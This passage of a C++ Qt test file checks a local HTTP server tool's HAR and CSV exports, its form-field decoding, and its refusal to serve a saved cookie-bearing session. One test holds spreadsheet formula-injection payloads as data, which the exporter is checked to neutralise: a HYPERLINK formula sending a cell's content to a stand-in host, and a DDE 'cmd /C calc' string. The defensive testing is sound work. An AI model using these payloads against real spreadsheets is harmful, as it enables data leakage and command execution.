    const Expected expected[] = {
        { "GET", "/page.htm", 200 }, { "GET", "/missing.htm", 404 }, { "GET", "/echo.dll?a=1", 200 },
        { "POST", "/echo.dll", 200 }, { "GET", "/tool.exe", 0 }, { "PUT", "/up.bin?a=1&b", 200 }, { "POST", "/big.dll", 0 },
    };
    for (int entry = 0; entry < entries.size(); ++entry) {
        const QJsonObject item = entries[entry].toObject();
        const QJsonObject request = item.value("request").toObject();
        QCOMPARE(request.value("method").toString(), QLatin1String(expected[entry].method));
        QCOMPARE(request.value("url").toString(), base + QLatin1String(expected[entry].url));
        QCOMPARE(item.value("response").toObject().value("status").toInt(), expected[entry].status);
        // Entry 0 belongs to row 1 of the filter, because the Startup row at 0 is not exported.
        QCOMPARE(item.value("startedDateTime").toString(),
                 AcceptedOf(List()->Filter()->RowAt(entry + 1)).toString(Qt::ISODateWithMs));
    }
    const QJsonObject post = entries[3].toObject().value("request").toObject();
    QCOMPARE(post.value("postData").toObject().value("text").toString(), QStringLiteral("name=Zed"));
    QCOMPARE(post.value("bodySize").toInt(), 8);
    QCOMPARE(entries[2].toObject().value("request").toObject().value("queryString").toArray().first().toObject(),
             (QJsonObject { { "name", "a" }, { "value", "1" } }));
    const QJsonObject put = entries[5].toObject();
    QCOMPARE(put.value("request").toObject().value("httpVersion").toString(), QStringLiteral("HTTP/1.1"));
    // The size of the head includes the blank line that ends it, hence the 4.
    QCOMPARE(put.value("request").toObject().value("headersSize").toInt(), static_cast<int>(raw.Hit.Request.find("\r\n\r\n") + 4));
    // The bytes are not valid UTF-8, so each is read as the Latin-1 character of the same value.
    // No byte is lost that way, and the entry's comment names the encoding so that a reader can
    // turn them back.
    QCOMPARE(put.value("request").toObject().value("postData").toObject().value("text").toString(),
             QString::fromLatin1("\xe9t\xe9!"));
    QVERIFY(put.value("comment").toString().contains(QStringLiteral("Latin-1")));
    const QJsonObject content = put.value("response").toObject().value("content").toObject();
    QCOMPARE(content.value("encoding").toString(), QStringLiteral("base64"));
    QCOMPARE(QByteArray::fromBase64(content.value("text").toString().toLatin1()), QByteArray::fromStdString(answer.Body));
    // The full size of the body, not of the part stored. The comment checked below explains the
    // difference.
    QCOMPARE(content.value("size").toInt(), 100);
    QCOMPARE(content.value("mimeType").toString(), QStringLiteral("image/gif"));
    QVERIFY(put.value("comment").toString().contains(QStringLiteral("answer body cut to 12 of 100 bytes")));
    QVERIFY2(put.value("comment").toString().contains(
                 QStringLiteral("send paused over 60 s after %1 bytes").arg(answer.Bytes)),
             qPrintable(put.value("comment").toString()));
    const QJsonObject big = entries[6].toObject();
    QCOMPARE(big.value("request").toObject().value("bodySize").toInt(), 200000);
    QVERIFY2(big.value("comment").toString().contains(QStringLiteral("data cut to 127 of 200000 bytes")),
             qPrintable(big.value("comment").toString()));
}

void HitListToolsTests::HarGivesAFilesBodyAsItWentOutOrSaysTheFileChanged()
{
    // A file hit keeps where its body went out from: the entry reads its
    // first bytes from the file, and only while it is that version.
    const std::string path = folder_->Path() + "/served.txt";
    folder_->Write("served.txt", "the file as sent");
    THitRow row = RowWithRequest("GET /served.txt HTTP/1.0\r\n\r\n");
    dorvel::HitAnswer answer = AnswerWith("HTTP/1.0 200 OK");
    answer.Head = "HTTP/1.0 200 OK\r\nContent-Length: 16\r\nContent:";
    answer.BodySize = 16;
    answer.Bytes = answer.Head.size() + 4 + 16;
    // The file's identity is taken while it still has the content that was sent, and before the
    // second Write() further down. The last value is the offset at which the body starts in the
    // file.
    answer.BodyFile = dorvel::HitBodyFile { path, *dorvel::IdentityAt(path), 0 };
    row.Hit.Answer = answer;
    const THarSource source;
    const QJsonObject sent = HarEntry(row, source);
    QCOMPARE(sent.value("response").toObject().value("content").toObject().value("text").toString(),
             QStringLiteral("the file as sent"));
    QVERIFY(!sent.value("comment").toString().contains(QLatin1String(dorvel::kFileChangedNote)));

    folder_->Write("served.txt", "the file as it is now");
    const QJsonObject changed = HarEntry(row, source);
    const QJsonObject content = changed.value("response").toObject().value("content").toObject();
    // Once the file has changed, its present content must not pass for the answer: the text is
    // left out altogether. The size stays at 16, since that comes from the row and not from the
    // disk.
    QVERIFY(!content.contains("text"));
    QCOMPARE(content.value("size").toInt(), 16);
    QVERIFY2(changed.value("comment").toString().contains(QLatin1String(dorvel::kFileChangedNote)),
             qPrintable(changed.value("comment").toString()));
}

void HitListToolsTests::HarSaysWhereEachClientConnectedAndWhatItsFormHeld()
{
    std::filesystem::copy_file(std::filesystem::path(DORVEL_EXTENSIONS_DIR) / "echo.dll",
                               std::filesystem::path(folder_->Path()) / "echo.dll");
    StartForm();
    dorvel::test::Widget<QAction>(*form_, "ClearLog1")->trigger();
    // A plus sign stands for a space and %2B for a real plus. The other fields cover an empty
    // value, a name without an equals sign, and escapes that are not valid, which have to be kept
    // as they were typed.
    const std::string form = "note=it%27s+%C3%A9t%C3%A9&sum=1%2B1&empty=&flag&bad=%zz%4";
    Run(Send("POST /echo.dll HTTP/1.0\r\nHost: h\r\nContent-Type: application/x-www-form-urlencoded; charset=UTF-8\r\n"
             "Content-Length: " + std::to_string(form.size()) + "\r\n\r\n" + form));
    // The same server, reached at another of this machine's addresses.
    const std::string reply = Run(SendTo("127.0.0.2", "POST /echo.dll HTTP/1.0\r\nHost: h\r\nContent-Type: text/plain\r\n"
                                                       "Content-Length: 5\r\n\r\na=b&c"));
    // The reply is shown on failure, so a refused connection to the second address appears as such
    // and not as a missing row later.
    QVERIFY2(reply.starts_with("HTTP/1.0 200"), reply.c_str());
    QTRY_COMPARE(form_->Feed().Rows()->rowCount(), 2);
    WaitForAnswers();
    const QString path = QString::fromStdString(folder_->Path()) + QStringLiteral("/forms.har");
    QSignalSpy saved(List()->Saver(), &THitsSaver::Saved);
    QVERIFY(List()->Saver()->SaveShownRows(path));
    // wait() reports only a signal that arrives while it waits. The size check covers a save that
    // was finished before the wait began.
    QVERIFY(saved.wait(60000) || saved.size() == 1);
    QCOMPARE(saved.constFirst().at(1).toString(), QString());

    int status = 0;
    const QByteArray verdict = RunPython({ DataFile("check_har.py"), DataFile("har-1.2.schema.json"), path }, &status);
    QVERIFY2(status == 0, verdict.constData());
    // A replay built from the params alone, as httpsnippet builds one, sends
    // the fields the text holds.
    const QByteArray forms = RunPython({ DataFile("check_har_params.py"), path }, &status);
    QVERIFY2(status == 0, forms.constData());
    QCOMPARE(QJsonDocument::fromJson(forms).array().size(), 1);

    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QJsonArray entries = QJsonDocument::fromJson(file.readAll()).object().value("log").toObject().value("entries").toArray();
    QCOMPARE(entries.size(), 2);
    const QJsonObject post = entries[0].toObject().value("request").toObject().value("postData").toObject();
    QCOMPARE(post.value("text").toString(), QString::fromStdString(form));
    const QJsonArray params = post.value("params").toArray();
    // What the form's fields decode to, in the order sent. The number of params is compared before
    // the loop, so the loop cannot run past the end of this list.
    const QList<QPair<QString, QString>> expected {
        { "note", QStringLiteral("it's \u00e9t\u00e9") }, { "sum", "1+1" }, { "empty", "" }, { "flag", "" }, { "bad", "%zz%4" },
    };
    QCOMPARE(params.size(), expected.size());
    for (qsizetype n = 0; n < params.size(); ++n) {
        QCOMPARE(params[n].toObject().value("name").toString(), expected[n].first);
        QCOMPARE(params[n].toObject().value("value").toString(), expected[n].second);
    }
    // Only a form gets params.
    QVERIFY(!entries[1].toObject().value("request").toObject().value("postData").toObject().contains("params"));
    // Each entry names the address its client reached, whatever the window shows.
    QCOMPARE(entries[0].toObject().value("serverIPAddress").toString(), QStringLiteral("127.0.0.1"));
    QCOMPARE(entries[1].toObject().value("serverIPAddress").toString(), QStringLiteral("127.0.0.2"));
}

void HitListToolsTests::ASessionSavedInTheServedFolderIsNeverServed()
{
    // A home with a documents folder, so that where the chooser starts is
    // known; the served folder is the test's own.
    QTemporaryDir home;
    QVERIFY(home.isValid());
    QVERIFY(QDir(home.path()).mkpath(QStringLiteral("Documents/sub")));
    // Kept so that the environment can be put back: it belongs to the whole process, and the tests
    // after this one use it too.
    const QByteArray homeBefore = qgetenv("HOME");
    const QByteArray configBefore = qgetenv("XDG_CONFIG_HOME");
    qputenv("HOME", home.path().toLocal8Bit());
    // Qt finds the documents folder through a settings file in the configuration folder. With this
    // variable unset it looks under the new HOME, which has no such file, and falls back to
    // Documents.
    qunsetenv("XDG_CONFIG_HOME");
    // A guard is used because a failing QVERIFY returns from the middle of the function, and the
    // variables have to be restored then as well.
    const auto restore = qScopeGuard([&] {
        qputenv("HOME", homeBefore);
        if (configBefore.isEmpty())
            qunsetenv("XDG_CONFIG_HOME");
        else
            qputenv("XDG_CONFIG_HOME", configBefore);
    });
    const QString documents = QDir(home.path()).filePath(QStringLiteral("Documents"));
    QCOMPARE(QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation), documents);
    folder_->Write("page.htm", "<p>page</p>");
    StartForm();
    Run(Send("GET /page.htm HTTP/1.0\r\nHost: h\r\nCookie: session=secret\r\n\r\n"));
    WaitForAnswers();

    const QString served = QDir::currentPath();
    QVERIFY(served == QString::fromStdString(folder_->Path()));
    const QString target = served + QStringLiteral("/session.har");
    // Each flag starts at the opposite of what the test expects, so a chooser that never got as
    // far as setting them fails the checks instead of passing by default.
    struct Seen {
        QString start;
        bool startHint = true;
        bool documentsHint = true;
        bool servedHint = false;
        bool typedHint = false;
    } seen;
    ModalAnswer<QFileDialog> chooser([&](QFileDialog* dialog) {
        auto* hint = dialog->findChild<QLabel*>(QStringLiteral("ServedFolderHint"));
        auto* name = dialog->findChild<QLineEdit*>(QStringLiteral("fileNameEdit"));
        // A line of the dialog's own layout, not a widget laid over it.
        if (!hint || !name || dialog->layout()->indexOf(hint) < 0) {
            // Closing the dialog here is needed even though the test has failed: it is modal, and
            // the test would otherwise wait in it without end. The flags keep their starting
            // values and report the failure.
            dialog->reject();
            return;
        }
        const auto shown = [&] { return hint->isVisibleTo(dialog); };
        seen.start = dialog->directory().absolutePath();
        seen.startHint = shown();
        // A name typed with a path into the served folder, then back.
        name->setText(served + QStringLiteral("/x.har"));
        seen.typedHint = shown();
        name->setText(QStringLiteral("x.har"));
        dialog->setDirectory(documents + QStringLiteral("/sub"));
        seen.documentsHint = shown();
        dialog->setDirectory(served);
        dialog->selectFile(target);
        seen.servedHint = shown() && !hint->text().isEmpty();
        static_cast<QDialog*>(dialog)->accept();
    });
    QSignalSpy saved(List()->Saver(), &THitsSaver::Saved);
    List()->SaveAction()->trigger();
    QVERIFY(chooser.Seen());
    QVERIFY(saved.wait(60000) || saved.size() == 1);
    QCOMPARE(saved.constFirst().at(0).toString(), target);
    QCOMPARE(saved.constFirst().at(1).toString(), QString());
    // It starts in the documents folder and says nothing there; it says
    // the folder is served once the file would go there.
    QCOMPARE(seen.start, documents);
    QVERIFY(!seen.startHint);
    QVERIFY(!seen.documentsHint);
    QVERIFY(seen.typedHint);
    QVERIFY(seen.servedHint);

    // The session holds a cookie: neither it nor an alias of it is served,
    // while the rest of the folder is.
    QVERIFY(QFile::exists(target));
    QVERIFY(QFile::link(target, served + QStringLiteral("/alias.htm")));
    // A hard link is an equal name for the same file and holds no reference to the first one, so
    // comparing paths or resolving links would not reveal it. The file itself has to be
    // recognised.
    QVERIFY(::link(QFile::encodeName(target).constData(), QFile::encodeName(served + QStringLiteral("/hard.htm")).constData()) == 0);
    // The saved name, the same name in other letter case, a symbolic link and a hard link. All
    // have to be answered as if there were no such file.
    for (const char* path : { "/session.har", "/SESSION.HAR", "/alias.htm", "/hard.htm" }) {
        const std::string reply = Run(Send(std::string("GET ") + path + " HTTP/1.0\r\nHost: h\r\n\r\n"));
        QVERIFY2(reply.starts_with("HTTP/1.0 404"), path);
        QVERIFY2(reply.find("secret") == std::string::npos, path);
    }
    // Shows that the refusal is confined to the saved file. A server that had stopped serving the
    // whole folder would pass the loop above.
    QVERIFY(Run(Send("GET /page.htm HTTP/1.0\r\nHost: h\r\n\r\n")).starts_with("HTTP/1.0 200"));
}

void HitListToolsTests::SavedCsvReadsBackWithPythonsCsv()
{
    MakeSession();
    // A text with the separator, quotes and a line break.
    AddHit(*form_, 9, "client", "a,b.htm", "q=\"x\"\r\nnext", "", "");
    QTRY_COMPARE(form_->Feed().Rows()->rowCount(), 8);
    List()->Bar()->TextEdit->setText(QStringLiteral(".htm"));
    const int shown = dorvel::test::Widget<QTableView>(*form_, "ListView1")->model()->rowCount();
    // page.htm, missing.htm and the row just added; the filter's rows are what gets saved.
    QCOMPARE(shown, 3);
    const QString path = SaveThroughTheMenu(QStringLiteral("rows.csv"));
    QVERIFY(path.endsWith(QStringLiteral("rows.csv")));
    int status = 0;
    const QByteArray printed = RunPython({ DataFile("read_csv.py"), path }, &status);
    QVERIFY2(status == 0, printed.constData());
    const QJsonArray rows = QJsonDocument::fromJson(printed).array();
    QCOMPARE(rows.size(), shown + 1);
    QCOMPARE(rows[0].toArray().first().toString(), QStringLiteral("Time"));
    // Every column the list has, the method's too.
    QCOMPARE(rows[0].toArray().size(), 14);
    QCOMPARE(rows[0].toArray()[13].toString(), QStringLiteral("Method"));
    for (int row = 1; row < rows.size(); ++row) {
        const QJsonArray fields = rows[row].toArray();
        const QAbstractItemModel* view = dorvel::test::Widget<QTableView>(*form_, "ListView1")->model();
        // The first seven columns are the same in the file and in the list, so they can be
        // compared by number. Row 0 of the file is the heading, hence row - 1.
        for (int column = 0; column < 7; ++column)
            QCOMPARE(fields[column].toString(), view->index(row - 1, column).data(Qt::EditRole).toString());
    }
    const QJsonArray page = rows[1].toArray();
    QCOMPARE(page[7].toString(), QStringLiteral("200"));
    QCOMPARE(page[8].toString().toULongLong(), form_->Feed().Rows()->Row(1).Hit.Answer->Bytes);
    QCOMPARE(page[11].toString(), QStringLiteral("HTTP/1.0 200 OK"));
    QCOMPARE(page[10].toString(), AcceptedOf(form_->Feed().Rows()->Row(1)).toString(Qt::ISODateWithMs));
    // Separator, quotes and line break have to come back as they were, with the CR still before
    // the LF.
    QCOMPARE(rows[3].toArray()[4].toString(), QStringLiteral("q=\"x\"\r\nnext"));
    for (int row = 1; row < rows.size(); ++row)
        QCOMPARE(rows[row].toArray()[13].toString(),
                 dorvel::test::Widget<QTableView>(*form_, "ListView1")->model()->index(row - 1, THitListModel::kMethodColumn).data().toString());
    QCOMPARE(page[13].toString(), QStringLiteral("GET"));
}

void HitListToolsTests::CsvCellsNeverStartAFormula()
{
    StartForm();
    dorvel::test::Widget<QAction>(*form_, "ClearLog1")->trigger();
    // The name is used in failure messages, data goes into the hit's Data column, and cell is the
    // text Python has to read back.
    struct Case {
        const char* name;
        std::string data;
        QString cell;
    };
    // A cell whose first character a spreadsheet may take as the start of a formula gets an
    // apostrophe in front; the same character later in the text changes nothing. Zero bytes become
    // the visible symbol U+2400, so a text with a zero byte before its equals sign already starts
    // with a harmless character and gets no apostrophe.
    const Case cases[] = {
        { "formula", "=HYPERLINK(\"http://192.0.2.9/?\"&A1,\"docs\")", "'=HYPERLINK(\"http://192.0.2.9/?\"&A1,\"docs\")" },
        { "plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0" },
        { "minus", "-2+3", "'-2+3" },
        { "at", "@SUM(1+1)", "'@SUM(1+1)" },
        { "TAB first", "\t=1+1", "'\t=1+1" },
        { "CR first", "\r=1+1", "'\r=1+1" },
        { "an equals sign later", "a=1&b=2", "a=1&b=2" },
        { "a quote first", "'=1", "'=1" },
        { "zero bytes", std::string("a\0=b\0", 5), QStringLiteral("a\u2400=b\u2400") },
        { "zero byte first", std::string("\0=1", 3), QStringLiteral("\u2400=1") },
    };
    for (const Case& item : cases)
        form_->Feed().AddHit(ClientHit(1, "client", "a.htm", item.data, "", "", 0, "GET /a.htm HTTP/1.0\r\n\r\n"));
    // A method a client chose, in the Method column.
    form_->Feed().AddHit(ClientHit(1, "client", "a.htm", "", "", "", 0, "@SUM(1) /a.htm HTTP/1.0\r\n\r\n"));
    const int count = static_cast<int>(std::size(cases)) + 1;
    QTRY_COMPARE(form_->Feed().Rows()->rowCount(), count);

    // The file, and the rows Copy Rows gives, as Python's csv module reads them.
    const QString path = QString::fromStdString(folder_->Path()) + QStringLiteral("/cells.csv");
    QSignalSpy saved(List()->Saver(), &THitsSaver::Saved);
    QVERIFY(List()->Saver()->SaveShownRows(path));
    QVERIFY(saved.wait(60000) || saved.size() == 1);
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QVERIFY(!file.readAll().contains('\0'));
    dorvel::test::Widget<QTableView>(*form_, "ListView1")->selectAll();
    List()->RowMenu()->CopyRowsAction()->trigger();
    const QByteArray copiedText = QGuiApplication::clipboard()->text().toUtf8();
    QVERIFY(!copiedText.contains('\0'));
    const QString copied = folder_->Write("copied.tsv", copiedText.toStdString()).c_str();
    // The same checks run over the saved file and the copied rows, so the two ways out of the list
    // cannot drift apart. They differ in separator and in the position of the Method column.
    for (const auto& [read, delimiter] : { std::pair { path, QStringLiteral(",") }, std::pair { copied, QStringLiteral("\t") } }) {
        int status = 0;
        const QByteArray printed = RunPython({ DataFile("read_csv.py"), read, delimiter }, &status);
        QVERIFY2(status == 0, printed.constData());
        const QJsonArray rows = QJsonDocument::fromJson(printed).array();
        QCOMPARE(rows.size(), count + 1);
        const int methodColumn = delimiter == u',' ? 13 : THitListModel::kMethodColumn;
        for (int row = 1; row < rows.size(); ++row) {
            const QJsonArray fields = rows[row].toArray();
            if (row <= static_cast<int>(std::size(cases))) {
                const Case& item = cases[row - 1];
                QVERIFY2(fields[4].toString() == item.cell, item.name);
            }
            // Goes over every cell of the row, not just the Data column, so a column added later
            // is covered without changing the test.
            for (const QJsonValue field : fields) {
                const QString cell = field.toString();
                QVERIFY2(cell.isEmpty() || !QStringLiteral("=+-@\t\r").contains(cell.front()), qPrintable(cell));
            }
        }
        // The hit with the odd method was added last, so it is the last row. The method is chosen
        // by the client just as the data is and needs the same treatment.
        QCOMPARE(rows[count].toArray()[methodColumn].toString(), QStringLiteral("'@SUM(1)"));
    }
}

void HitListToolsTests::SavingALargeSessionKeepsServing()
{
    folder_->Write("page.htm", "<p>page</p>");
    StartForm();
    const std::string data(16 * 1024, 'd');
    // Starts at 1 because the Startup row takes one place. The list ends up exactly at its limit,
    // so no row has been dropped to make room.
    for (int hit = 1; hit < THitFeed::kMaxHitRows; ++hit)
        AddHit(*form_, hit, "client", "a.htm", data, "Host: h", "");
    QTRY_COMPARE(form_->Feed().Rows()->rowCount(), THitFeed::kMaxHitRows);
    const QString path = QString::fromStdString(folder_->Path()) + QStringLiteral("/large.har");
    QSignalSpy saved(List()->Saver(), &THitsSaver::Saved);
    QVERIFY(List()->Saver()->SaveShownRows(path));
    // The save works on a copy: a clear right after changes nothing of it.
    dorvel::test::Widget<QAction>(*form_, "ClearLog1")->trigger();
    // Checked straight after the clear, with no event processed in between, so the save is certain
    // to be still under way. This gives the request below something to run against.
    QVERIFY(List()->Saver()->Progress());
    // The clients' hand-offs run while it saves.
    const std::string reply = Run(Send("GET /page.htm HTTP/1.0\r\nHost: h\r\n\r\n"));
    QVERIFY(reply.starts_with("HTTP/1.0 200 OK"));
    QVERIFY(saved.wait(120000) || saved.size() == 1);
    QCOMPARE(saved.constFirst().at(1).toString(), QString());
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QJsonDocument har = QJsonDocument::fromJson(file.readAll());
    // One entry for each row added, with Startup left out. The page.htm hit made during the save
    // is not in the file, and the clear took nothing away from it.
    QCOMPARE(har.object().value("log").toObject().value("entries").toArray().size(), THitFeed::kMaxHitRows - 1);
}

// Supplies main() with the application object these widget tests need. The file included after it
// holds the generated code for the Q_OBJECT classes of this source file, so it has to come after
// they are declared.
QTEST_MAIN(HitListToolsTests)
#include "HitListToolsTests.moc"

